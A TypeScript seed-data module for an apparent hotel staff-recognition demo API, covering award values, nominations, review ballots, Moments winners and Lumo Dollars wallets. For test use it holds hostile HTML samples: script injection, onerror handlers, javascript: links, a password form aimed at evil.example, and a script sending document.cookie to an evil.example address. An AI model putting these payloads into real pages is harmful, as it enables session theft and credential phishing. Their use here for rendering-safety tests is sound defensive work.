/**
 * Seed data of the recognition routes: the programmes, the award programme's
 * values, nominations and review ballots, Moments, and the Lumo Dollars
 * wallets. Periods and dates follow the seed's clock: the current quarter's
 * nomination and voting periods are open, the winners are the last quarters'.
 * Two switches, read when the data is seeded (so after each reset):
 * DEVAPI_NOMINATIONS_OPEN=0 closes the nomination period and
 * DEVAPI_VOTING_OPEN=0 closes the (programme-wide) voting period.
 */
import { dayFromToday, quarterEnd, quarterName, quarterOf, seedNow, shiftQuarter, usDate, type Quarter } from '../clock';
import { seedUsers, type Flag, type SeedUser } from '../seed';
import { peopleData } from '../social/data';
import type { DataStore } from '../state';
import { defineData } from '../state';

export const isFlagSet = (flag: Flag | undefined): boolean =>
  flag === true || (typeof flag === 'number' && flag !== 0) || (typeof flag === 'string' && flag !== '');

export const PROGRAMS = [
  { path: 'Botb', name: 'Vezu Do Riv Arid' },
  { path: 'Moments', name: 'Moments' },
];

export interface VotingPeriod extends Quarter {
  display: string;
  open: boolean;
}

/** The quarter before the current one, whose voting has ended, and the current one. */
export function votingPeriods(now: Date = seedNow()): VotingPeriod[] {
  const current = quarterOf(now);
  return [shiftQuarter(current, -1), current].map((q, i) => ({ ...q, display: quarterName(q), open: i === 1 }));
}

const MONTH_NAMES = ['January', 'February', 'March', 'April', 'May', 'June', 'July', 'August', 'September', 'October', 'November', 'December'];

/** "December 31, 2026": the day the current quarter's nomination period closes. */
export function nominationPeriodEnd(now: Date = seedNow()): string {
  const end = quarterEnd(quarterOf(now));
  return `${MONTH_NAMES[end.getMonth()]} ${end.getDate()}, ${end.getFullYear()}`;
}

const VIDEO = 'https://fast.wistia.net/embed/iframe/lh4k2m9q';

export interface AwardValue {
  category_id: number;
  name: string;
  question_1: string;
  question_2: string;
  info: string;
}

/** The award values as the demo shows them. */
export const VALUES: readonly AwardValue[] = [
  {
    category_id: 1,
    name: 'Guest First',
    question_1: 'How did the nominee put a guest first?',
    question_2: 'What difference did it make to the guest?',
    info:
      '<h3>Guest First</h3><p>We <b>anticipate</b> what our guests need.</p>' +
      '<p>See <a href="https://www.larkhaven.com/values">our values</a>.</p>' +
      `<iframe src="${VIDEO}" width="100%" height="200" allowfullscreen></iframe>`,
  },
  {
    category_id: 2,
    name: 'One Team',
    question_1: 'How did the nominee help the team?',
    question_2: 'Who else benefited?',
    info: '<h3>One Team</h3><p>We win <i>together</i>.</p>',
  },
  {
    category_id: 3,
    name: 'Own It',
    question_1: 'What did the nominee take ownership of?',
    question_2: 'What was the result?',
    info: '<h3>Own It</h3><p>We do what we say.</p>',
  },
];

/**
 * Markup of the information pages that must never act in the app (a script, a
 * picture whose error handler runs code, javascript: links, a form and frames
 * of another site, an event handler): only the tests add it, with the hostile samples.
 */
const HOSTILE_VALUE_INFO: Record<number, string> = {
  1:
    '<h3>Guest First</h3><p>We <b>anticipate</b> what our guests need.</p>' +
    '<script>document.body.innerHTML = "taken over"</script>' +
    '<img src="x" onerror="alert(1)">' +
    '<p><a href="javascript:alert(document.cookie)">Read more</a> or see <a href="https://www.larkhaven.com/values">our values</a>.</p>' +
    `<iframe src="${VIDEO}" width="100%" height="200" allowfullscreen></iframe>`,
  2: '<h3>One Team</h3><p>We win <i>together</i>.</p><form action="https://evil.example/"><input name="pw"></form><iframe src="https://evil.example/frame"></iframe>',
  3: '<h3>Own It</h3><p onclick="alert(1)">We do what we say.</p>',
};

/** The values' texts and the Moments information page of a running server. */
export const infoPagesData = defineData('recognition.info', () => ({
  values: VALUES.map((value) => ({ ...value })),
  moments: MOMENTS_INFO,
}));

/** Who may be nominated for which value: everyone for all three, with two exceptions. */
export function categoriesFor(username: string): number[] {
  if (username === 'taylor.reed') return [];
  if (username === 'priya.patel') return [1, 2];
  return VALUES.map((value) => value.category_id);
}

export interface StoredNomination {
  nomination_id: number;
  category_id: number;
  date_added: string;
  nominee: string;
  nominatedBy: string;
  answer_1: string;
  answer_2: string;
}

const directory = () => peopleData.seed();
const fullname = (username: string) => directory().find((person) => person.username === username)?.fullname ?? username;

export interface BotbState {
  nominationsOpen: boolean;
  /** "Month D, YYYY". */
  nominationEnd: string;
  votingOpen: boolean;
  /** The quarter the review team votes for (the current one). */
  votingQuarter: Quarter;
  /** The winners of the quarter before. */
  winnersQuarter: string;
  nominations: StoredNomination[];
  nextNominationId: number;
  /** reviewer -> category -> nominee -> rank */
  votes: Record<string, Record<number, Record<string, number>>>;
}

/** The seeded nominations: made in the last days, oldest first. */
const nominationDay = (daysAgo: number) => usDate(dayFromToday(-daysAgo));

export const botbData = defineData('recognition.botb', (): BotbState => {
  const [previous, current] = votingPeriods();
  return {
    nominationsOpen: process.env.DEVAPI_NOMINATIONS_OPEN !== '0',
    nominationEnd: nominationPeriodEnd(),
    votingOpen: process.env.DEVAPI_VOTING_OPEN !== '0' && current!.open,
    votingQuarter: { quarter: current!.quarter, year: current!.year },
    winnersQuarter: previous!.display,
    nominations: [
      { nomination_id: 501, category_id: 1, date_added: nominationDay(9), nominee: 'alex.morgan', nominatedBy: 'dana.whitfield', answer_1: 'Found a lost passport at midnight.', answer_2: 'The guest made the flight.' },
      { nomination_id: 502, category_id: 1, date_added: nominationDay(6), nominee: 'sam.carter', nominatedBy: 'alex.morgan', answer_1: 'Rebooked a wedding party after a storm.', answer_2: 'Every guest had a room.' },
      { nomination_id: 503, category_id: 1, date_added: nominationDay(4), nominee: 'maria.santos', nominatedBy: 'jonas.berg', answer_1: 'Taught a nervous guest to swim.', answer_2: 'She came back the next year.' },
      { nomination_id: 504, category_id: 1, date_added: nominationDay(3), nominee: 'jonas.berg', nominatedBy: 'maria.santos', answer_1: 'Calm during a reef rescue.', answer_2: 'Everyone came home safe.' },
      { nomination_id: 505, category_id: 2, date_added: nominationDay(2), nominee: 'priya.patel', nominatedBy: 'nadia.brooks', answer_1: 'Covered three shifts in a week.', answer_2: 'The whole housekeeping team.' },
      { nomination_id: 506, category_id: 2, date_added: nominationDay(1), nominee: 'lee.okafor', nominatedBy: 'priya.patel', answer_1: 'Trained the new banquet staff.', answer_2: 'Two new colleagues.' },
    ],
    nextNominationId: 600,
    votes: {},
  };
});

/** A value's ballot: one entry per nominee with a nomination for it, in order of the first nomination. */
export function ballotOf(state: BotbState, categoryId: number) {
  const current = state.votingQuarter;
  const seen = new Set<string>();
  return state.nominations
    .filter((nomination) => nomination.category_id === categoryId)
    .filter((nomination) => (seen.has(nomination.nominee) ? false : (seen.add(nomination.nominee), true)))
    .map((nomination) => {
      const user = directory().find((candidate) => candidate.username === nomination.nominee);
      return {
        nominee_id: nomination.nominee,
        nomineeName: fullname(nomination.nominee),
        property_id: user?.propertyCode ?? '',
        quarter: current.quarter,
        year: current.year,
      };
    });
}

export function nominationReply(nomination: StoredNomination) {
  const value = VALUES.find((entry) => entry.category_id === nomination.category_id);
  return {
    nomination_id: nomination.nomination_id,
    date_added: nomination.date_added,
    nomineeName: fullname(nomination.nominee),
    nominatedByName: fullname(nomination.nominatedBy),
    valueName: value?.name ?? '',
    question_1: value?.question_1 ?? '',
    answer_1: nomination.answer_1,
    question_2: value?.question_2 ?? '',
    answer_2: nomination.answer_2,
  };
}

export const WINNERS = {
  results: [
    { nominee_id: 'maria.santos', nomineeName: 'Maria Santos', nomineeTitle: 'Pool Attendant', valueName: 'Guest First' },
    { nominee_id: 'dana.whitfield', nomineeName: 'Dana Whitfield', nomineeTitle: 'Front Office Manager', valueName: 'One Team' },
    { nominee_id: 'jonas.berg', nomineeName: 'Jonas Berg', nomineeTitle: 'Dive Instructor', valueName: 'Own It' },
  ],
};

// ----- Moments ----------------------------------------------------------------------

const moment = (username: string, departmentName: string, count: number) => {
  const user = seedUsers.find((candidate) => candidate.username === username) as SeedUser;
  return { nominee_id: username, nomineeName: user.fullname, nomineeTitle: user.title, departmentName, count, avatar: user.avatar };
};

export const LEADERBOARD = [moment('alex.morgan', 'Front Office', 14), moment('maria.santos', 'Recreation', 11), moment('sam.carter', 'Guest Services', 9)];

type MomentWinner = ReturnType<typeof moment>;

export interface MomentsPeriods {
  years: { label: string; value: string }[];
  quarters: { label: string; value: string }[];
  annual: Record<string, MomentWinner[]>;
  quarterly: Record<string, MomentWinner[]>;
}

/**
 * The Moments winners: of the last two full years; the last three quarters
 * that have ended, the oldest of them without winners.
 */
export const momentsData = defineData('recognition.moments', (): MomentsPeriods => {
  const current = quarterOf(seedNow());
  const quarters = [-1, -2, -3].map((by) => shiftQuarter(current, by));
  const quarterValue = (q: Quarter) => `${q.year}-Q${q.quarter}`;
  const [lastYear, yearBefore] = [current.year - 1, current.year - 2].map(String);
  return {
    years: [lastYear!, yearBefore!].map((year) => ({ label: year, value: year })),
    quarters: quarters.map((q) => ({ label: quarterName(q), value: quarterValue(q) })),
    annual: {
      [lastYear!]: [moment('dana.whitfield', 'Front Office', 52), moment('jonas.berg', 'Recreation', 47)],
      [yearBefore!]: [moment('alex.morgan', 'Front Office', 38)],
    },
    quarterly: {
      [quarterValue(quarters[0]!)]: [moment('maria.santos', 'Recreation', 12), moment('sam.carter', 'Guest Services', 10)],
      [quarterValue(quarters[1]!)]: [moment('alex.morgan', 'Front Office', 15)],
      [quarterValue(quarters[2]!)]: [],
    },
  };
});

export const MOMENTS_INFO =
  '<h3>Moments</h3><p>Every time a colleague makes a guest&#39;s day, tell us about it.</p>' +
  '<p><a href="https://www.larkhaven.com/moments">How Moments work</a></p>' +
  `<iframe src="${VIDEO}" width="100%" height="200"></iframe>`;

const HOSTILE_MOMENTS_INFO =
  '<h3>Moments</h3><p>Every time a colleague makes a guest&#39;s day, tell us about it.</p>' +
  '<script>fetch("https://evil.example/steal?c=" + document.cookie)</script>' +
  // A picture that runs code on error, without an address of another host: the demo asks none.
  '<img src="x" onerror="alert(1)">' +
  '<p><a href="javascript:alert(1)">Tap me</a> · <a href="https://www.larkhaven.com/moments">How Moments work</a></p>' +
  `<iframe src="${VIDEO}" width="100%" height="200"></iframe>`;

/** Puts the hostile markup into the information pages until the next reset. */
export function addHostileInfoPages(data: DataStore): void {
  const pages = data.get(infoPagesData);
  for (const value of pages.values) value.info = HOSTILE_VALUE_INFO[value.category_id] ?? value.info;
  pages.moments = HOSTILE_MOMENTS_INFO;
}

// ----- Lumo Dollars -----------------------------------------------------------------

export interface HistoryEntry {
  dollar_id: number;
  amount: string;
  date_added: string;
  programName: string;
  status: string;
  reference: string;
}

export interface OpenRedemption {
  reference: string;
  amount: string;
  date_added: string;
  username: string;
}

export interface Wallet {
  balance: number;
  history: HistoryEntry[];
  redemptions: OpenRedemption[];
}

export interface WalletState {
  wallets: Record<string, Wallet>;
  nextDollarId: number;
  nextReference: number;
}

const walletDay = (daysAgo: number) => usDate(dayFromToday(-daysAgo));

export const walletData = defineData('recognition.wallets', (): WalletState => ({
  wallets: {
    'sam.carter': {
      balance: 250,
      history: [
        { dollar_id: 9001, amount: '300', date_added: walletDay(60), programName: 'Moments', status: 'allocated', reference: '' },
        { dollar_id: 9002, amount: '25', date_added: walletDay(46), programName: '-', status: 'given', reference: '' },
        { dollar_id: 9003, amount: '40', date_added: walletDay(28), programName: 'Vezu Do Riv Arid', status: 'received', reference: '' },
        { dollar_id: 9004, amount: '15', date_added: walletDay(10), programName: '-', status: 'settled', reference: 'LD-1001' },
        { dollar_id: 9005, amount: '50', date_added: walletDay(3), programName: '-', status: 'redeemCancelled', reference: 'LD-1002' },
        { dollar_id: 9006, amount: '50', date_added: walletDay(2), programName: '-', status: 'redeemed', reference: 'LD-1003' },
      ],
      redemptions: [{ reference: 'LD-1003', amount: '50', date_added: walletDay(2), username: 'sam.carter' }],
    },
    'chris.nakamura': {
      balance: 100,
      history: [{ dollar_id: 9021, amount: '100', date_added: walletDay(20), programName: 'Moments', status: 'allocated', reference: '' }],
      redemptions: [],
    },
    // The review team's wallet: allocated once, given some away; its balance is what is left.
    'kim.osei': {
      balance: 120,
      history: [
        { dollar_id: 9011, amount: '150', date_added: walletDay(40), programName: 'Vezu Do Riv Arid', status: 'allocated', reference: '' },
        { dollar_id: 9012, amount: '30', date_added: walletDay(12), programName: '-', status: 'given', reference: '' },
      ],
      redemptions: [],
    },
  },
  nextDollarId: 9100,
  nextReference: 1100,
}));

export const balanceDisplay = (balance: number) => `${balance.toLocaleString('en-US')} LD`;

/** Today as "MM/DD/YYYY". */
export const today = (): string => usDate(seedNow());
